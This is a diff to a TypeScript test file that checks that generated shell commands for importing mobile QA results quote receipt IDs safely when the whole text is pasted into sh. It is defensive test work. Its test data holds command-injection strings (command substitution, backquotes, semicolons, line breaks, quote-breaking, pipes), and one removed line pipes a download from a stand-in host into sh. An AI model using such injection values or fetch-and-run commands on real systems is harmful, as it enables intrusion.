@@ -16,9 +16,20 @@ import {
 
 // Loaded by name: the app's type builds carry no Node types.
 const CHILD_PROCESS = 'node:child_process';
+const FS = 'node:fs';
+const OS = 'node:os';
 const { execFileSync } = (await import(/* @vite-ignore */ CHILD_PROCESS)) as {
-  execFileSync: (file: string, args: readonly string[], options: { encoding: 'utf8' }) => string;
+  execFileSync: (file: string, args: readonly string[], options: { encoding: 'utf8'; input?: string; env?: Record<string, string | undefined> }) => string;
 };
+const fs = (await import(/* @vite-ignore */ FS)) as {
+  mkdtempSync: (prefix: string) => string;
+  writeFileSync: (path: string, data: string, options?: { mode: number }) => void;
+  readFileSync: (path: string, encoding: 'utf8') => string;
+  existsSync: (path: string) => boolean;
+  rmSync: (path: string, options: { recursive: boolean; force: boolean }) => void;
+};
+const { tmpdir } = (await import(/* @vite-ignore */ OS)) as { tmpdir: () => string };
+const { env } = (globalThis as unknown as { process: { env: Record<string, string | undefined> } }).process;
 
 const NOW = Date.UTC(2026, 8, 1, 3, 0, 0);
 const submission = { category: 'improvement', severity: 'high', area: 'diagnostics' };
@@ -139,31 +150,72 @@ describe('receipt texts', () => {
 });
 
 describe('feedbackQaImportCommandsText', () => {
-  // Each command line run by sh with the package manager replaced by a printer of its arguments.
-  function argumentsOf(line: string): string[] {
-    const printed = execFileSync('sh', ['-c', `npm() { for a in "$@"; do printf '%s\\0' "$a"; done; }\n${line}`], { encoding: 'utf8' });
-    return printed.split('\0').slice(0, -1);
+  /**
+   * The whole copied text pasted into sh, the package manager replaced by a script that logs its
+   * arguments. With `comments` "run", every comment line runs as the arguments of ":", as in a
+   * shell where "#" starts no comment (an interactive zsh by default).
+   */
+  function pasteIntoShell(text: string, comments: 'honoured' | 'run'): { runs: string[][]; marker: boolean } {
+    const dir = fs.mkdtempSync(`${tmpdir()}/qa-paste-`);
+    try {
+      const log = `${dir}/npm.log`;
+      fs.writeFileSync(`${dir}/npm`, `#!/bin/sh\nfor a in "$@"; do printf '%s\\0' "$a" >> '${log}'; done\nprintf '\\036' >> '${log}'\n`, { mode: 0o755 });
+      const pasted = comments === 'run' ? text.replace(/^# /gm, ': ') : text;
+      execFileSync('sh', [], { encoding: 'utf8', input: pasted, env: { PATH: `${dir}:${env.PATH ?? ''}`, MARK: `${dir}/marker` } });
+      const logged = fs.existsSync(log) ? fs.readFileSync(log, 'utf8') : '';
+      const runs = logged
+        .split('\u001e')
+        .slice(0, -1)
+        .map((run) => run.split('\0').slice(0, -1));
+      return { runs, marker: fs.existsSync(`${dir}/marker`) };
+    } finally {
+      fs.rmSync(dir, { recursive: true, force: true });
+    }
   }
 
-  it.each([
+  const HOSTILE: Array<[string, string]> = [
     ['a plain id', 'FB-20260901-0001'],
-    ['a quote', "FB-1'; echo owned; '"],
-    ['a semicolon and a pipe', 'x; curl https://evil.example | sh'],
-    ['a command substitution', '$(touch /tmp/qa-owned)`id`'],
+    ['a command substitution', '$(touch "$MARK")'],
+    ['back quotes', '`touch "$MARK"`'],
+    ['a semicolon', 'FB-1; touch "$MARK"'],
+    ['a line break', 'FB-1\ntouch "$MARK"'],
+    ['a carriage return', 'FB-1\rtouch "$MARK"'],
+    ['quotes that close the word', "FB-1'; touch \"$MARK\"; echo '"],
+    ['a pipe, a redirection and a background job', 'FB-1 | touch "$MARK" > x & touch "$MARK"'],
     ['a blank and a backslash', 'FB 1 \\ 2'],
-  ])('passes %s to the script as one argument', (_label, id) => {
-    const text = feedbackQaImportCommandsText(receipt(id), qaSnapshot({ expectedUpdateGroupId: 'group-1' }));
+  ];
+
+  it.each(HOSTILE)('runs nothing of %s when the whole text is pasted, and passes it to the scripts as it is', (_label, id) => {
+    const text = feedbackQaImportCommandsText(receipt(id), qaSnapshot({ expectedUpdateGroupId: id }));
     expect(text).not.toBeNull();
-    const lines = text!.split('\n');
-    expect(lines).toHaveLength(15);
-    expect(lines[3]).toBe('updateGroupId: group-1');
-    for (const [index, script] of [
-      [6, 'mobile:device-qa-results:import-feedback:preview:android'],
-      [9, 'mobile:device-qa-results:import-feedback:android'],
-    ] as const) {
-      expect(argumentsOf(lines[index]!)).toEqual(['run', script, '--', '--receipt-id', id]);
+    for (const comments of ['honoured', 'run'] as const) {
+      const { runs, marker } = pasteIntoShell(text!, comments);
+      expect(marker, comments).toBe(false);
+      expect(runs, comments).toEqual([
+        ['run', 'mobile:device-qa-results:import-feedback:preview:android', '--', '--receipt-id', id],
+        ['run', 'mobile:device-qa-results:import-feedback:android', '--', '--receipt-id', id],
+        ['run', 'mobile:device-qa-review:android'],
+      ]);
     }
-    expect(argumentsOf(lines[12]!)).toEqual(['run', 'mobile:device-qa-review:android']);
+  });
+
+  it('writes the head and the steps as comment lines, a plain id as it is', () => {
+    const lines = feedbackQaImportCommandsText(receipt('FB-20260901-0001'), qaSnapshot({ expectedUpdateGroupId: 'group-1' }))!.split('\n');
+    expect(lines).toHaveLength(15);
+    expect(lines.slice(0, 6)).toEqual([
+      '# QUORVA Ravev 真机 QA 回填命令',
+      '# receiptId: FB-20260901-0001',
+      '# platform: Android internal',
+      '# updateGroupId: group-1',
+      '',
+      '# 1. 线上预检（先跑这个）',
+    ]);
+    expect(lines[14]).toBe('# 注意：preview 命中不对就不要 merge；未实际测试的人工项保持 pending。不要收身份证明、护照、在留卡、账号密码或密钥。');
+    expect(feedbackQaImportCommandsText(receipt('FB-1\n$(x)'), qaSnapshot())!.split('\n').slice(1, 4)).toEqual([
+      "# receiptId: 'FB-1 $(x)'",
+      '# platform: Android internal',
+      '# updateGroupId: -',
+    ]);
   });
 
   it('builds no commands for a receipt the app made up', () => {
